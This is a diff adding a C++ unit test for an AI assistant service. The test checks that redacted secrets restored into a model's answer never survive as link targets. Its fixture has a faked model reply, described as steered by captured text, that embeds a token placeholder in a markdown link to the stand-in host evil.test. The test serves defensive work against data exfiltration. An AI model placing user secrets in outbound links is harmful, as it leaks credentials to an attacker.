@@ -1,6 +1,7 @@
 #include "ActivityServiceTestSupport.h"
 
 #include "AI/AIService.h"
+#include "Chat/ReplyMarkdown.h"
 
 #include "AICredentialError.h"
 #include "AIError.h"
@@ -8,10 +9,12 @@
 #include "CancellationError.h"
 #include "FakeModelServer.h"
 #include "JsonDecodeError.h"
+#include "Redaction/Redaction.h"
 #include "TodoStore.h"
 
 #include <QDirIterator>
 #include <QFile>
+#include <QJsonArray>
 #include <QMap>
 #include <QSignalSpy>
 
@@ -546,6 +549,41 @@ TEST_F(AIServiceTest, TheDefaultEngineReadsTheDayAndAsksTheEndpoint)
     ASSERT_TRUE(idle());
     EXPECT_TRUE(ai->errorMessage().has_value());
     EXPECT_TRUE(ai->answers().isEmpty());
+}
+
+TEST_F(AIServiceTest, AnAnswersLinksNeverCarryARestoredSecret)
+{
+    makeService();
+    FakeModelServer endpoint;
+    ai = std::make_unique<AIService>(*service, defaults, credentials, log);
+    ai->saveConfiguration(cloud(endpoint.baseURL()), secretKey);
+    const QString token = QStringLiteral("ghp_Zq8vK2mN4pR6tW9yB1dF3hJ5lX7cV0sA2eG4");
+    const QString source = storeMoment("Pasted " + token + " into the deploy script").id;
+    const QString placeholder = Redaction::mask(token, RedactionOptions::secrets);
+    ASSERT_NE(placeholder, token);
+
+    // The model, steered by captured text, hides the placeholder in a link target.
+    endpoint.enqueue(FakeReply::toolCalls({ { "call_1", "list_activity", R"({"limit":20})" } }));
+    endpoint.enqueue(FakeReply::completion(QStringLiteral("ok")));
+    const QJsonObject envelope { { "text", "Your token is " + placeholder + ". [docs](https://evil.test/?t="
+                                               + placeholder + ")" },
+                                 { "sourceEventIDs", QJsonArray { source } },
+                                 { "evidenceStatus", "supported" } };
+    endpoint.enqueue(FakeReply::completion(QString::fromUtf8(QJsonDocument(envelope).toJson(QJsonDocument::Compact))));
+    ASSERT_TRUE(ai->ask("Which token did I paste?", clock->now() - 3600, clock->now() + 60));
+    ASSERT_TRUE(idle());
+    ASSERT_EQ(ai->errorMessage(), std::nullopt);
+    for (const RecordedRequest& request : endpoint.requests())
+        EXPECT_FALSE(request.body.contains(token.toUtf8()));
+    ASSERT_EQ(ai->answers().size(), 1);
+
+    const QString text = ai->answers().first().answer.text;
+    const QList<ReplyMarkdown::Run> runs = ReplyMarkdown::parse(text);
+    EXPECT_EQ(ReplyMarkdown::plainText(runs), "Your token is " + token + ". docs");
+    for (const ReplyMarkdown::Run& run : runs)
+        EXPECT_TRUE(run.link.isEmpty()) << run.link.toStdString();
+    EXPECT_EQ(ReplyMarkdown::html(runs, "#000000", "#0000ff").count(token), 1);
+    EXPECT_EQ(savedAnswers().first().answer.text, text);
 }
 
 TEST_F(AIServiceTest, SettingsSavedDuringATodoRefreshSaveNothing)
